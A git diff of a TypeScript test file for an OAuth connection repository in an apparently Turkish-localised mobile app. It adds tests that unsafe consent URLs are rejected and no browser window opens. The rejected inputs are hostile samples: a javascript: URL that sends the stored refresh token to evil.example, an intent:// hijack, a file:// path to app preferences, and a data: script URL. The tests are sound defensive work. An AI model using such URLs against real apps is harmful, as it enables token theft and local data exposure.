@@ -1,5 +1,5 @@
 import { appSettings } from '@/config';
-import type { ExternalBrowser } from '@/data/services/system_links';
+import { FakeBrowser } from '@/test_support/test_doubles';
 import { ConnectionsRepository } from './connections_repository';
 import {
   errorReply,
@@ -18,17 +18,15 @@ const CARD = {
   connectedAt: null,
 };
 
-function setUp(reply: (seen: Seen) => Reply | null, browser?: ExternalBrowser) {
+const SETTINGS = { ...appSettings(), serviceOrigin: 'http://localhost:8787' };
+
+function setUp(
+  reply: (seen: Seen) => Reply | null | Promise<Reply | null>,
+  browser = new FakeBrowser(),
+) {
   const { http, seen } = recordingHttp(reply);
-  const opened: string[] = [];
-  const recordingBrowser: ExternalBrowser = browser ?? {
-    open: async (url) => {
-      opened.push(url);
-      return true;
-    },
-  };
-  const repo = new ConnectionsRepository(testClient(http), recordingBrowser);
-  return { repo, seen, opened };
+  const repo = new ConnectionsRepository(testClient(http), browser, SETTINGS);
+  return { repo, seen, opened: browser.opened, browser };
 }
 
 const pendingOf = (s: Seen) => s.headers.get('x-connection-pending');
@@ -77,16 +75,51 @@ describe('ConnectionsRepository.authorize', () => {
       },
     ],
   ])('answers false when the browser %s', async (_name, open) => {
-    const { repo } = setUp(() => ({ json: { authorizeUrl: 'https://consent.example/' } }), {
-      open,
-    });
+    const { repo } = setUp(
+      () => ({ json: { authorizeUrl: 'https://consent.example/' } }),
+      new FakeBrowser(open),
+    );
     expect(await repo.authorize('w', 'instagram')).toBe(false);
   });
 
-  it('answers false without opening an address that is not a URL', async () => {
-    const { repo, opened } = setUp(() => ({ json: { authorizeUrl: 'not a url' } }));
-    expect(await repo.authorize('w', 'canva')).toBe(false);
+  it('opens the window before the service has answered', async () => {
+    let answer: (reply: Reply) => void = () => undefined;
+    const { repo, browser, opened } = setUp(() => new Promise<Reply>((done) => (answer = done)));
+    const authorizing = repo.authorize('w', 'instagram');
+    expect([browser.windows, opened]).toEqual([1, []]);
+    await new Promise((resolve) => setTimeout(resolve, 0));
     expect(opened).toEqual([]);
+    answer({ json: { authorizeUrl: 'https://consent.example/' } });
+    expect(await authorizing).toBe(true);
+    expect(opened).toEqual(['https://consent.example/']);
+  });
+
+  it.each([
+    'javascript:fetch("//evil.example/"+localStorage.getItem("auth.refresh"))',
+    'intent://oauth#Intent;scheme=https;package=com.evil;end',
+    'file:///data/data/com.orvantile.mobile/shared_prefs/x.xml',
+    'data:text/html,<script>alert(1)</script>',
+    'orvantile://login-callback?code=stolen',
+    'http://consent.example/oauth',
+    'http://localhost:9999/consent',
+    'not a url',
+  ])('refuses %s as a broken answer and opens nothing', async (authorizeUrl) => {
+    const { repo, opened } = setUp(() => ({ json: { authorizeUrl } }));
+    await expect(repo.authorize('w', 'canva')).rejects.toMatchObject({
+      code: 'upstream_error',
+      kind: 'contract',
+      route: 'connections.authorize',
+      message: 'Bağlı hizmet yanıt vermedi. Biraz sonra yeniden deneyin.',
+    });
+    expect(opened).toEqual([]);
+  });
+
+  it('opens a consent page of the service itself', async () => {
+    const { repo, opened } = setUp(() => ({
+      json: { authorizeUrl: 'http://localhost:8787/consent/instagram?state=s' },
+    }));
+    expect(await repo.authorize('w', 'instagram')).toBe(true);
+    expect(opened).toEqual(['http://localhost:8787/consent/instagram?state=s']);
   });
 
   it('passes a failure on without opening anything', async () => {
